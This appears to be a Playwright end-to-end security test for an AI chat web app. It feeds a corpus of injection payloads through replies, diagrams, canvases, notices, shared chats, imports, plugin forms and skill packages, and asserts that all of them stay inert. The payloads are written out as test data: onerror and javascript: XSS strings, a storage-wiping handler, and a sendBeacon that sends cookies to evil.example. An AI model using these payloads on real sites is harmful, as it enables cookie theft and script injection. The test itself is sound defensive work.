// The injection corpus through every surface of the app that draws outside
// text: a streamed reply with diagrams and charts, its canvases, previews and
// project card, the service's notices, a shared conversation, an imported
// history file, a plugin's settings form and a skill package. None may run
// script here, navigate, cover the app, touch its storage or the desktop
// bridge, or send anything to a host the text names; a preview's page runs in
// its sandbox only.
import type { Frame, Page } from '@playwright/test'
import { strToU8, zipSync } from 'fflate'
import { expect, signIn, test } from './fixtures'
import { HOSTILE, payloads, REACH_PROBES, REACHING_PAGE } from './hostileText'

test.use({ locale: 'zh-CN' })

const serviceUrl = process.env.E2E_SERVICE_URL ?? 'http://127.0.0.1:18787'

// Script that would reach what the corpus does not name: storage and the shell's bridge.
const reaching: Array<[string, string]> = [
  ['storage write', `<img src=x onerror="localStorage.setItem('pwned','1');indexedDB.deleteDatabase('x')">`],
  ['bridge call', '<sub><img src=x onerror="window.__reached=window.__VXK_IPC__||1"></sub>'],
  ['beacon to a named host', '<img src="x" onerror="navigator.sendBeacon(\'https://evil.example/leak\',document.cookie)">'],
]
const corpus = [...payloads, ...reaching]
// A frame from a reply may load another site's page, in its sandbox.
const ALLOWED_OUTSIDE = new Set(['https://evil.example/'])

interface Watch {
  dialogs: string[]
  outside: string[]
}

async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { dialogs: [], outside: [] }
  page.on('dialog', (dialog) => {
    seen.dialogs.push(`${dialog.type()} ${dialog.message()}`)
    void dialog.dismiss().catch(() => undefined)
  })
  page.on('popup', (popup) => seen.outside.push(`popup ${popup.url()}`))
  await page.context().route('**/*', (route) => {
    const url = route.request().url()
    if (url.startsWith('http://127.0.0.1') || url.startsWith('data:') || url.startsWith('blob:')) return route.continue()
    seen.outside.push(url)
    return route.abort()
  })
  return seen
}

/** Lets loads, frames and queued handlers finish, then hovers what is drawn as a reader would. */
async function settleAndHover(page: Page, root: string): Promise<void> {
  await page.evaluate(
    (selector) =>
      Promise.all(
        // Lazy images out of view never load; they fire nothing either.
        [...document.querySelectorAll(selector)].flatMap((root) => [...root.querySelectorAll<HTMLImageElement>('img:not([loading="lazy"])')]).map((image) =>
          image.complete
            ? undefined
            : new Promise((done) => {
                image.addEventListener('load', done, { once: true })
                image.addEventListener('error', done, { once: true })
              }),
        ),
      ),
    root,
  )
  for (const frame of page.mainFrame().childFrames()) await frame.waitForLoadState('load').catch(() => undefined)
  for (const element of (await page.locator(root).locator('*:not(.katex *):not(svg *)').all()).slice(0, 40)) await element.hover({ timeout: 200, force: true }).catch(() => {})
  await page.evaluate(() => new Promise((drawn) => requestAnimationFrame(() => setTimeout(drawn))))
}

/** What outside text could have done to the page, read from inside it. */
function inspect(page: Page, root: string, landmarks: string[]) {
  return page.evaluate(
    ([selector, marks]) => {
      const roots = [...document.querySelectorAll(selector)]
      const elements = roots.flatMap((element) => [element, ...element.querySelectorAll('*')])
      const drawnByText = (element: Element | null) => !!element && roots.some((candidate) => candidate.contains(element))
      const covered = marks.flatMap((mark) => {
        const target = document.querySelector(mark)
        if (!target) return [`${mark}: missing`]
        const box = target.getBoundingClientRect()
        const points = [[box.left + 4, box.top + 4], [box.right - 4, box.bottom - 4], [(box.left + box.right) / 2, (box.top + box.bottom) / 2]]
        return points.map(([x, y]) => document.elementFromPoint(x, y)).filter(drawnByText).map((element) => `${mark}: ${element!.outerHTML.slice(0, 80)}`)
      })
      return {
        drawn: roots.length > 0,
        reached: (window as unknown as { __reached?: unknown }).__reached,
        stored: localStorage.getItem('pwned'),
        handlers: elements.flatMap((element) => [...element.attributes].filter((attr) => /^on/i.test(attr.name)).map((attr) => `${element.tagName} ${attr.name}`)),
        scriptAddresses: elements.flatMap((element) =>
          ['href', 'src', 'action', 'formaction', 'xlink:href', 'data']
            .map((name) => element.getAttribute(name) ?? '')
            .filter((value) => /^(?:javascript|vbscript|data:text)/i.test([...value].filter((char) => char > ' ').join(''))),
        ),
        // A diagram's drawing carries its own style sheet.
        active: elements
          .filter((element) => element.matches('script, object, embed, form, base, meta, link, template, foreignObject') || (element.matches('style') && !element.closest('svg')))
          // The infographic lays out its (text-only) labels in boxes of its own; what they hold is checked like the rest.
          .filter((element) => !(element.tagName === 'foreignObject' && element.closest('.infographic-drawing')))
          .map((element) => `${element.tagName} in ${element.parentElement?.closest('[class]')?.getAttribute('class')}: ${element.outerHTML.slice(0, 200)}`),
        openFrames: elements.filter((element) => element.tagName === 'IFRAME' && (!element.getAttribute('sandbox') || /allow-same-origin|allow-top-navigation/.test(element.getAttribute('sandbox')!))).length,
        fixed: elements.filter((element) => getComputedStyle(element).position === 'fixed').map((element) => element.outerHTML.slice(0, 80)),
        covered,
      }
    },
    [root, landmarks] as const,
  )
}

const CLEAN = { drawn: true, reached: undefined, stored: null, handlers: [], scriptAddresses: [], active: [], openFrames: 0, fixed: [], covered: [] }

async function expectHarmless(page: Page, seen: Watch, root: string, landmarks: string[], address: string): Promise<void> {
  await settleAndHover(page, root)
  expect(await inspect(page, root, landmarks)).toEqual(CLEAN)
  // A reply's frame may talk to itself in its sandbox, whose origin is "null".
  expect(seen.dialogs.filter((dialog) => dialog !== 'alert null'), 'no dialog from the page').toEqual([])
  expect(seen.outside.filter((url) => !ALLOWED_OUTSIDE.has(url)), 'nothing left for another site').toEqual([])
  expect(page.url()).toBe(address)
}

const APP_LANDMARKS = ['#prompt-input', 'aside']

async function openChat(page: Page): Promise<void> {
  await page.goto('/chat')
  await expect(page.getByRole('button', { name: '选择模型' })).toBeVisible()
  await expect(page).toHaveURL(/\/chat\/[A-Za-z0-9]+/)
}

const fence = (lang: string, body: string) => `\`\`\`${lang}\n${body}\n\`\`\``
const hostileDiagram = 'flowchart LR\n  A["<img src=x onerror=alert(origin)>"] --> B["<a href=javascript:alert(origin)>b</a>"]\n  click A "javascript:alert(origin)"'
const hostileChart = JSON.stringify({ title: { text: HOSTILE }, tooltip: { formatter: '<img src=x onerror=alert(origin)>' }, xAxis: { data: [HOSTILE, 'b'] }, yAxis: {}, series: [{ type: 'bar', name: HOSTILE, data: [1, 2] }] })

test('a streamed reply holding the corpus, a diagram and a chart stays inert', async ({ page, standin }) => {
  test.setTimeout(60_000)
  const seen = await watch(page)
  await signIn(page)
  await openChat(page)
  const text = [...corpus.map(([, payload]) => payload), fence('mermaid', hostileDiagram), fence('echarts-options', hostileChart), fence('infographic', `infographic list-row-horizontal-icon-arrow\ndata\n  lists\n    - label ${HOSTILE}\n      desc x`)].join('\n\n')
  // Sent in slices, so half-received markup is drawn on the way too.
  const deltas = Array.from({ length: Math.ceil(text.length / 400) }, (_, index) => text.slice(index * 400, index * 400 + 400))
  await standin.script({ deltas, delayMs: 5 })
  await page.locator('#prompt-input').fill('说点什么')
  await page.locator('#prompt-input').press('Enter')
  await expect(page.getByRole('button', { name: '停止生成' })).toHaveCount(0, { timeout: 20_000 })
  const address = page.url()
  const root = '.message-container:not(.is-user) .message-body'
  await expect(page.locator(`${root} .app-md-chart`)).toHaveCount(1)
  await expectHarmless(page, seen, root, APP_LANDMARKS, address)
})

test('the service notices draw their markup inert, and their links stay in the app', async ({ page, standin }) => {
  const seen = await watch(page)
  await standin.fixture({
    notices: [
      { id: 901, title: HOSTILE, content: corpus.map(([, payload]) => `<div>${payload}</div>`).join(''), options: { confirm: true, confirm_text: '<b>好</b>', link: 'javascript:alert(origin)', route: '//evil.example/x' } },
      { id: 902, title: 'second', content: '<p>x</p>', options: JSON.stringify({ confirm: true, route: 'javascript:alert(origin)', link: 'data:text/html,<script>alert(origin)</script>' }) },
    ],
  })
  await signIn(page)
  await openChat(page)
  const address = page.url()
  const first = page.locator('.notice-content').first()
  await expect(first).toContainText('click me')
  await expectHarmless(page, seen, '.notice-content', [], address)
  for (const _notice of [901, 902]) {
    const confirm = page.locator('.notice-confirm button').first()
    await confirm.click()
    await expect(page).toHaveURL(address)
  }
  await expect(page.locator('.notice-content')).toHaveCount(0)
  expect(seen.outside, 'no link left the app').toEqual([])
  expect(seen.dialogs).toEqual([])
})

test('a shared conversation made of the corpus stays inert', async ({ page }) => {
  test.setTimeout(60_000)
  const seen = await watch(page)
  const messages = corpus.flatMap(([name, payload]) => [{ text: `${name}: ${payload}`, inversion: true }, { text: payload, model: 'kelvora-chat' }])
  const planted = await fetch(`${serviceUrl}/__standin__/share`, { method: 'POST', body: JSON.stringify({ id: 'hostile1', payload: { title: HOSTILE, messages } }) })
  expect(planted.ok).toBe(true)
  await signIn(page, 'viewer@example.com')
  await page.goto('/chat/share/hostile1')
  const address = page.url()
  await expect(page.locator('.message-container')).toHaveCount(messages.length)
  await expectHarmless(page, seen, '.message-container .message-body', [], address)
})

test('imported history files of the corpus stay inert when opened', async ({ page }) => {
  test.setTimeout(90_000)
  const seen = await watch(page)
  // A few payloads a conversation, so each opens whole.
  const chunks = Array.from({ length: Math.ceil(corpus.length / 5) }, (_, chunk) => corpus.slice(chunk * 5, chunk * 5 + 5))
  const file = chunks.map((chunk, number) => ({
    id: `hostile${number}`,
    title: `${number} ${HOSTILE}`,
    messages: chunk.flatMap(([name, payload], index) => [
      { id: `q${index}`, inversion: true, text: `${name}: ${payload}`, ...(index ? { parent_id: `r${index - 1}` } : {}) },
      { id: `r${index}`, message_id: `m${number}-${index}`, parent_id: `q${index}`, text: payload },
    ]),
  }))
  await signIn(page)
  await page.goto('/settings?tab=storage')
  await page.locator('[data-history-file]').setInputFiles({ name: 'history.json', mimeType: 'application/json', buffer: Buffer.from(JSON.stringify(file)) })
  await expect(page.getByText('导入成功')).toBeVisible()
  for (const [number, chunk] of chunks.entries()) {
    await page.goto(`/chat/hostile${number}`)
    const address = page.url()
    await expect(page.locator('.message-container:not(.is-user)')).toHaveCount(chunk.length)
    await expect(page.locator('#prompt-input')).toBeVisible()
    await expectHarmless(page, seen, '.message-container .message-body', APP_LANDMARKS, address)
  }
  // The titles are text wherever they show.
  await expect(page.getByRole('complementary', { name: '侧栏' })).toContainText('0 <img src=x onerror=alert(origin)>')
  expect(await page.locator('aside sub, aside [onerror]').count()).toBe(0)
})

test("a plugin's settings form built from a hostile schema draws it as text", async ({ page }) => {
  const seen = await watch(page)
  await page.goto('/__harness__/mcp-config.html')
  await expect(page.locator('#status')).toHaveText('ready')
  const address = page.url()
  const schema = corpus.slice(0, 40).map(([, payload], index) => ({
    name: `f${index}`,
    title: payload,
    description: payload,
    placeholder: payload,
    default: payload,
    ...(index % 5 === 0 ? { enum: [payload, 'javascript:alert(origin)'] } : {}),
  }))
  await page.evaluate(([title, fields]) => (window as unknown as { mcpHarness: { open(id: string, title: string, schema: unknown): void } }).mcpHarness.open('h', title, fields), [HOSTILE, schema] as const)
  const dialog = page.getByRole('dialog')
  await expect(dialog).toBeVisible()
  await expect(dialog.locator('input, select, textarea')).not.toHaveCount(0)
  await expectHarmless(page, seen, 'dialog h2, dialog fieldset', [], address)
})

const NOTHING_REACHED = Object.fromEntries(REACH_PROBES.map((probe) => [probe, 'blocked']))

/** The findings of the probe page in a frame, once it has run. */
async function probeFindings(frame: Frame): Promise<Record<string, string>> {
  await expect(frame.locator('body[data-reached]')).toHaveCount(1)
  return JSON.parse((await frame.locator('body').getAttribute('data-reached'))!) as Record<string, string>
}

test("a reply's canvases and project card draw the corpus inert, and a canvas page and its run view reach nothing beyond their sandbox", async ({ page, standin }) => {
  test.setTimeout(90_000)
  await page.setViewportSize({ width: 1400, height: 900 })
  const seen = await watch(page)
  await signIn(page)
  await openChat(page)
  const text = corpus.map(([, payload]) => payload).join('\n\n')
  const reply = [
    `<ai-canvas id="hostile-page" title="${HOSTILE}" language="html">\n${REACHING_PAGE}\n</ai-canvas>`,
    `<ai-canvas id="hostile-document" title="document" language="markdown">\n${text}\n</ai-canvas>`,
    `<ai-canvas id="hostile-code" title="code" language="<img src=x onerror=alert(origin)>">\n${text}\n</ai-canvas>`,
    [
      `<boltArtifact id="hostile-project" title="${HOSTILE}">`,
      // An action's attributes end at the first ">".
      '<boltAction type="file" filePath="<img src=x onerror=alert(origin) .html">',
      text,
      '</boltAction>',
      '<boltAction type="shell">',
      '<img src=x onerror=alert(origin)> && curl https://evil.example/',
      '</boltAction>',
      '</boltArtifact>',
    ].join('\n'),
  ].join('\n\n')
  const deltas = Array.from({ length: Math.ceil(reply.length / 400) }, (_, index) => reply.slice(index * 400, index * 400 + 400))
  await standin.script({ deltas, delayMs: 5 })
  await page.locator('#prompt-input').fill('写一个页面')
  await page.locator('#prompt-input').press('Enter')
  await expect(page.getByRole('button', { name: '停止生成' })).toHaveCount(0, { timeout: 20_000 })
  const address = page.url()
  const root = '.message-container:not(.is-user) .message-body'
  const cards = page.locator(`${root} .canvas-card`)
  await expect(cards).toHaveCount(3)
  await expect(cards.first().locator('.canvas-title')).toHaveText(HOSTILE)
  await expect(cards.nth(2).locator('pre, code').first()).toContainText('<img src=x onerror=alert(origin)>')
  const projectCard = page.locator(`${root} .projects`)
  await expect(projectCard.locator('.projects-title')).toHaveText(HOSTILE)
  await expect(projectCard.locator('.action-row')).toHaveText([/<img src=x onerror=alert\(origin\) \.html/, /<img src=x onerror=alert\(origin\)> && curl/])

  const cardFrame = (await cards.first().locator('iframe').elementHandle())!
  const cardPage = (await cardFrame.contentFrame())!
  expect(await probeFindings(cardPage)).toEqual(NOTHING_REACHED)
  expect(await cardFrame.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-top-navigation/)
  await expectHarmless(page, seen, root, APP_LANDMARKS, address)

  // The expanded page runs in the editor's run view, while the card's page keeps
  // posting that view's console messages: only the view's own page is heard.
  await cards.first().getByRole('button', { name: '展开' }).click()
  const panel = page.locator('.preview-panel.codeeditor')
  const runFrame = (await panel.locator('iframe[srcdoc]').elementHandle())!
  const runPage = (await runFrame.contentFrame())!
  expect(await probeFindings(runPage)).toEqual(NOTHING_REACHED)
  expect(await runFrame.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-top-navigation/)
  const forged = Number(await cardPage.locator('body').getAttribute('data-forged'))
  await expect.poll(async () => Number(await cardPage.locator('body').getAttribute('data-forged'))).toBeGreaterThan(forged + 5)
  await expect(panel.locator('.run-console__line')).toHaveText(['probe ran in the run view'])
  expect(page.url()).toBe(address)
  expect(seen.dialogs.filter((dialog) => dialog !== 'alert null')).toEqual([])
  expect(seen.outside.filter((url) => !ALLOWED_OUTSIDE.has(url))).toEqual([])
  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
})

test('a skill package made of the corpus is text in its import, the hub, its details, its editor and the mentions', async ({ page }) => {
  test.setTimeout(90_000)
  const seen = await watch(page)
  const instructions = corpus.map(([name, payload]) => `## ${name}\n${payload}`).join('\n\n')
  const description = corpus.map(([, payload]) => payload).join(' ')
  const skillText = `---\nname: ${JSON.stringify(HOSTILE)}\ndescription: ${JSON.stringify(description)}\n---\n${instructions}`
  const archive = zipSync({ 'hostile-skill/SKILL.md': strToU8(skillText) })
  await signIn(page)
  await page.goto('/skills')
  await expect(page.getByRole('heading', { name: '技能', exact: true })).toBeVisible()
  const address = page.url()
  await page.locator('[data-import="archive"]').setInputFiles({ name: 'hostile.zip', mimeType: 'application/zip', buffer: Buffer.from(archive) })
  const importing = page.getByRole('dialog', { name: '导入技能' })
  // A title holds at most 50 characters.
  const title = HOSTILE.slice(0, 50)
  await expect(importing.getByLabel('标题')).toHaveValue(title)
  await importing.locator('summary').click()
  await expect(importing.locator('pre')).toHaveText(skillText)
  await expectHarmless(page, seen, '[data-skill-editor] .editor-step', [], address)
  await importing.getByLabel('分类').selectOption({ label: '写作' })
  await importing.getByRole('button', { name: '保存技能' }).click()
  await expect(importing).toHaveCount(0)

  const listed = page.locator('[data-skill-id]').filter({ hasText: title })
  await expect(listed).toHaveCount(1)
  await expectHarmless(page, seen, '[data-skill-id]', [], page.url())
  await listed.getByRole('button').first().click()
  const detail = page.locator('[data-skill-detail]')
  await expect(page.getByRole('dialog', { name: title })).toBeVisible()
  await expect(detail.locator('[data-skill-instructions]')).toHaveText(skillText)
  await expectHarmless(page, seen, '[role="dialog"]:has([data-skill-detail]) h2, [data-skill-detail]', [], page.url())

  await detail.getByRole('button', { name: '编辑' }).click()
  const editing = page.locator('[data-skill-editor]')
  await expect(editing.locator('[data-field="instructions"]')).toHaveValue(skillText)
  await expectHarmless(page, seen, '[data-skill-editor] .editor-step', [], page.url())

  await openChat(page)
  await page.locator('#prompt-input').pressSequentially('@')
  const mentions = page.getByRole('listbox', { name: '提及' })
  await expect(mentions.getByRole('option').filter({ hasText: title })).toHaveCount(1)
  await expectHarmless(page, seen, '[role="listbox"]', APP_LANDMARKS, page.url())
})
